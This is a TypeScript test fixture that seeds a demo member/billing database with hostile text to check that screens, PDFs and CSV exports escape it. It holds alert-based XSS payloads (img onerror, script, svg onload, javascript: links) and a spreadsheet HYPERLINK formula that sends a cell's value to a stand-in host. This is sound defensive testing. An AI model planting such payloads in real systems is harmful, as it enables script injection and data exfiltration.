// A demo library whose every human text is hostile: markup, a script, a
// handler and a "javascript:" link after the text itself, for the tests that
// check no screen, PDF or CSV ever makes an element, a link or a formula of a
// server text.

import type { DemoState, Row } from '../../demo/state';

/** What each hostile text carries after its own words; each handler calls `alert` with its number. */
export const HOSTILE_TAIL =
  '<img src=x onerror=alert(1)> <script>alert(2)</script> "><svg onload=alert(3)> <a href="javascript:alert(4)">go</a>';

/** A link that runs script when followed. */
export const HOSTILE_LINK = 'javascript:alert(5)';

/** A text that a spreadsheet would read as a formula. */
export const HOSTILE_FORMULA = '=HYPERLINK("http://x.example/?"&A1,"open")';

/** The human texts of each table, as the server keeps them. */
const TEXT_KEYS: Partial<Record<keyof DemoState['tables'], readonly string[]>> = {
  users: ['name'],
  orgs: ['name', 'address', 'address2', 'city', 'state', 'notes', 'gst_no'],
  plans: ['plan_name', 'description'],
  taxes: ['tax'],
  members: ['member_name', 'f_name', 'member_address', 'institute', 'course', 'remark', 'mem_id', 'plan_name', 'company_name'],
  invoices: ['member_name', 'plan_name', 'details', 'bank_name', 'transaction_detail', 'card_transaction_detail', 'mem_id'],
  payments: ['bank_name', 'transaction_detail', 'card_transaction_detail'],
  enquiries: ['name', 'address', 'ientry', 'last_inq_thread'],
  threads: ['inq_thread'],
  complaints: ['complain', 'name'],
  complaintThreads: ['reply'],
  smsTemplates: ['content'],
  smsHistory: ['message'],
  notices: ['notice'],
  sliders: ['name', 'heading'],
  expenses: ['title', 'details'],
};

/** Keys whose text a screen could take as an address to follow. */
const LINK_KEYS: Partial<Record<keyof DemoState['tables'], readonly string[]>> = {
  orgs: ['website', 'email'],
  members: ['gmail'],
};

/** Turns the demo library hostile, in place: every human text gets the hostile tail, every link text the hostile link. */
export function makeLibraryHostile(state: DemoState): void {
  const t = state.tables;
  for (const [table, keys] of Object.entries(TEXT_KEYS) as [keyof DemoState['tables'], readonly string[]][]) {
    for (const row of t[table] as Row[]) {
      for (const key of keys) {
        const v = row[key];
        row[key] = `${typeof v === 'string' || typeof v === 'number' ? v : ''} ${HOSTILE_TAIL}`;
      }
    }
  }
  for (const [table, keys] of Object.entries(LINK_KEYS) as [keyof DemoState['tables'], readonly string[]][]) {
    for (const row of t[table] as Row[]) for (const key of keys) row[key] = HOSTILE_LINK;
  }
  // One member's name opens as a formula in a spreadsheet: the CSV files must keep it a text.
  const first = t.members[0];
  if (first) first.member_name = `${HOSTILE_FORMULA} ${HOSTILE_TAIL}`;
}
